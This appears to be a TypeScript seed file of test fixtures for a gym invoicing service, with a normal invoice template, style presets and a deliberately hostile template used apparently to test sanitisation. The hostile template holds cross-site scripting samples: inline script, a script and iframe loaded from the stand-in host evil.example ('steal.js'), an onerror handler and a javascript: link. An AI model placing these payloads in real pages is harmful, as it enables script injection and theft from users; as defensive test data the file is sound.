import type { Id } from "../resource";
import { IRON_TEMPLE, PULSE_ARENA, SHADY_LANE } from "./gyms.seed";

/** A gym's stored invoice template and the presets the service offers it. */
export interface InvoiceTemplateRecord {
  gym_id: Id;
  /** "" when the gym has none. */
  content: string;
  presets: Record<string, string>;
}

export interface InvoiceTemplateCollections {
  invoiceTemplates: InvoiceTemplateRecord[];
}

/** The outside host the hostile template reaches for; nothing may ever ask it for anything. */
export const HOSTILE_HOST = "https://evil.example";

/** Uses every variable: a leading style, the logo picture and a table of the figures. */
export const FULL_TEMPLATE = [
  "<style>.invoice { font-family: Arial, sans-serif; } .total { font-weight: bold; } td { padding: 4px 8px; }</style>",
  '<div class="invoice">',
  '<p><img src="{{ gym.logo }}" alt="Logo"></p>',
  "<h1>{{ gym.name }}</h1>",
  "<p>{{ gym.street }}, {{ gym.city }}, {{ gym.state }} · {{ gym.contactPhone }} · {{ gym.email }}</p>",
  "<h2>Invoice {{ invoice.invoiceNumber }}</h2>",
  "<p>Date: {{ invoice.invoiceDate }} · Period: {{ invoice.startDate }} to {{ invoice.endDate }}</p>",
  "<p>Billed to: {{ member.name }} · {{ member.contact }} · {{ member.email }}</p>",
  "<table>",
  "<tbody>",
  "<tr><td>Plan</td><td>{{ plan.name }} ({{ plan.duration }})</td></tr>",
  "<tr><td>Amount</td><td>{{ invoice.amount }}</td></tr>",
  "<tr><td>Discount</td><td>{{ invoice.discount }}</td></tr>",
  "<tr><td>GST ({{ invoice.gstPercentage }}%)</td><td>{{ invoice.gstAmount }}</td></tr>",
  '<tr class="total"><td>Total</td><td>{{ invoice.totalAmount }}</td></tr>',
  "<tr><td>Paid</td><td>{{ invoice.amountPaid }}</td></tr>",
  "<tr><td>Balance</td><td>{{ invoice.balance }}</td></tr>",
  "</tbody>",
  "</table>",
  "<p>{{ invoice.paymentMode }} · {{ invoice.paymentStatus }} ({{ invoice.status }}) · {{ invoice.transactionId }}</p>",
  "</div>",
].join("\n");

/**
 * Typed by a careless or hostile owner: a script that sets a window flag, a script and a frame
 * from an outside host, a picture's error handler and a script link. None of it may run.
 */
export const HOSTILE_TEMPLATE = [
  "<style>.total { font-weight: bold; }</style>",
  "<h1>{{ gym.name }}</h1>",
  "<p>Billed to {{ member.name }}</p>",
  "<script>window.invoiceFlag = 1;</script>",
  `<script src="${HOSTILE_HOST}/steal.js"></script>`,
  `<iframe src="${HOSTILE_HOST}/frame.html"></iframe>`,
  '<img src="missing-logo.png" onerror="window.invoiceFlag = 2">',
  '<p><a href="javascript:window.invoiceFlag = 3">Pay now</a></p>',
  "<table><tbody>",
  "<tr><th>Item</th><th>Amount</th></tr>",
  "{{#each items}}",
  "<tr><td>{{ plan.name }}</td><td>{{ invoice.amount }}</td></tr>",
  "{{/each}}",
  '<tr class="total"><td>Total</td><td>{{ invoice.totalAmount }}</td></tr>',
  "</tbody></table>",
].join("\n");

function preset(accent: string, heading: string): string {
  return [
    `<style>.sheet h1 { color: ${accent}; } .sheet td { padding: 6px 10px; }</style>`,
    '<div class="sheet">',
    `<h1>${heading} {{ gym.name }}</h1>`,
    "<p>Invoice {{ invoice.invoiceNumber }} · {{ invoice.invoiceDate }}</p>",
    "<p>{{ member.name }} · {{ member.contact }}</p>",
    "<table><tbody>",
    "<tr><td>{{ plan.name }}</td><td>{{ invoice.amount }}</td></tr>",
    "<tr><td>GST {{ invoice.gstPercentage }}%</td><td>{{ invoice.gstAmount }}</td></tr>",
    "<tr><td>Total</td><td>{{ invoice.totalAmount }}</td></tr>",
    "</tbody></table>",
    "</div>",
  ].join("\n");
}

/** Three presets, in the service's order. */
export function seedPresets(): Record<string, string> {
  return {
    modern: preset("#4f46e5", "Modern"),
    classic: preset("#111827", "Classic"),
    minimal: preset("#6b7280", "Minimal"),
  };
}

export function invoiceTemplateSeed(): InvoiceTemplateCollections {
  return {
    invoiceTemplates: [
      { gym_id: IRON_TEMPLE, content: FULL_TEMPLATE, presets: seedPresets() },
      { gym_id: PULSE_ARENA, content: "", presets: seedPresets() },
      { gym_id: SHADY_LANE, content: HOSTILE_TEMPLATE, presets: seedPresets() },
    ],
  };
}
